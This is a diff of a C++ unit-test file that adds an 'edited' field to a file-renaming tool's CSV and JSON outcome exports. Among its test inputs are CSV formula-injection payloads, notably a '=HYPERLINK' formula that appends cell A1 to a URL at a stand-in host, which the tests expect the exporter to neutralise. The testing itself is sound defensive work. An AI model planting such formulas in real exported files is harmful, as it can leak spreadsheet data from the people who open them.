@@ -36,20 +36,24 @@ TEST(FileOutcomeCsv, QuotesOnlyWhatNeedsItAndNeverLeavesAFormula) {
         {"-2+3.pptx", OutcomeKind::Renamed, "+1.pptx", "@SUM(A1)", "slide 1", {}},
         {"\tx.pptx", OutcomeKind::Failed, "", "\rCR", "", {Report(122, "=1+1")}},
         {"/in/a=b -c.pptx", OutcomeKind::Renamed, "/out/ -c.pptx", " =not first", "slide 1", {}},
+        {"/in/typed.pptx", OutcomeKind::Planned, "/out/Mine.pptx", "Mine", "typed", {}, true},
+        {"/in/left out.pptx", OutcomeKind::Skipped, "", "Plan", "slide 1", {}},
     };
     EXPECT_EQ(OutcomesCsv(outcomes),
-              "source,outcome,destination,text,error,from\r\n"
-              "/in/plain.pptx,renamed,/out/Plan.pptx,Plan,,slide 1\r\n"
-              "\"/in/a,b.pptx\",already-there,\"/out/Say \"\"hi\"\".pptx\",\"Say \"\"hi\"\"\",,footer\r\n"
-              "\"/in/two\nlines.pptx\",no-text,,,,\r\n"
-              "/in/broken.pptx,failed,,,\"Bad zip,\r\nreally\",\r\n"
-              "/in/caf\xc3\xa9 \xef\xbf\xbd.ppt,stopped,,,,\r\n"
+              "source,outcome,destination,text,error,from,edited\r\n"
+              "/in/plain.pptx,renamed,/out/Plan.pptx,Plan,,slide 1,\r\n"
+              "\"/in/a,b.pptx\",already-there,\"/out/Say \"\"hi\"\".pptx\",\"Say \"\"hi\"\"\",,footer,\r\n"
+              "\"/in/two\nlines.pptx\",no-text,,,,,\r\n"
+              "/in/broken.pptx,failed,,,\"Bad zip,\r\nreally\",,\r\n"
+              "/in/caf\xc3\xa9 \xef\xbf\xbd.ppt,stopped,,,,,\r\n"
               "/in/link.pptx,renamed,/out/HYPERLINK(http.pptx,"
-              "\"'=HYPERLINK(\"\"http://host/?\"\"&A1,\"\"click\"\")\",,slide 1\r\n"
-              "'-2+3.pptx,renamed,'+1.pptx,'@SUM(A1),,slide 1\r\n"
-              "'\tx.pptx,failed,,\"'\rCR\",'=1+1,\r\n"
-              "/in/a=b -c.pptx,renamed,/out/ -c.pptx, =not first,,slide 1\r\n");
-    EXPECT_EQ(OutcomesCsv({}), "source,outcome,destination,text,error,from\r\n");
+              "\"'=HYPERLINK(\"\"http://host/?\"\"&A1,\"\"click\"\")\",,slide 1,\r\n"
+              "'-2+3.pptx,renamed,'+1.pptx,'@SUM(A1),,slide 1,\r\n"
+              "'\tx.pptx,failed,,\"'\rCR\",'=1+1,,\r\n"
+              "/in/a=b -c.pptx,renamed,/out/ -c.pptx, =not first,,slide 1,\r\n"
+              "/in/typed.pptx,planned,/out/Mine.pptx,Mine,,typed,yes\r\n"
+              "/in/left out.pptx,skipped,,Plan,,slide 1,\r\n");
+    EXPECT_EQ(OutcomesCsv({}), "source,outcome,destination,text,error,from,edited\r\n");
 }
 
 TEST(FileOutcomeJson, OneValidObjectPerLineWhateverThePathHolds) {
@@ -94,7 +98,15 @@ TEST(FileOutcomeJson, OneValidObjectPerLineWhateverThePathHolds) {
     EXPECT_EQ(j["text"], "Q3 \xe2\x80\x93 Plan");
     EXPECT_FALSE(j.contains("error"));
     EXPECT_EQ(j["from"], "slide 2");
+    EXPECT_FALSE(j.contains("edited"));
     EXPECT_TRUE(j["reports"].is_array() && j["reports"].empty());
+
+    FileOutcome typed = renamed;
+    typed.kind = OutcomeKind::Planned;
+    typed.edited = true;
+    j = nlohmann::json::parse(OutcomeJsonLine(typed));
+    EXPECT_EQ(j["outcome"], "planned");
+    EXPECT_EQ(j["edited"], true);
 
     j = nlohmann::json::parse(OutcomeJsonLine(noText));
     EXPECT_EQ(j["outcome"], "no-text");
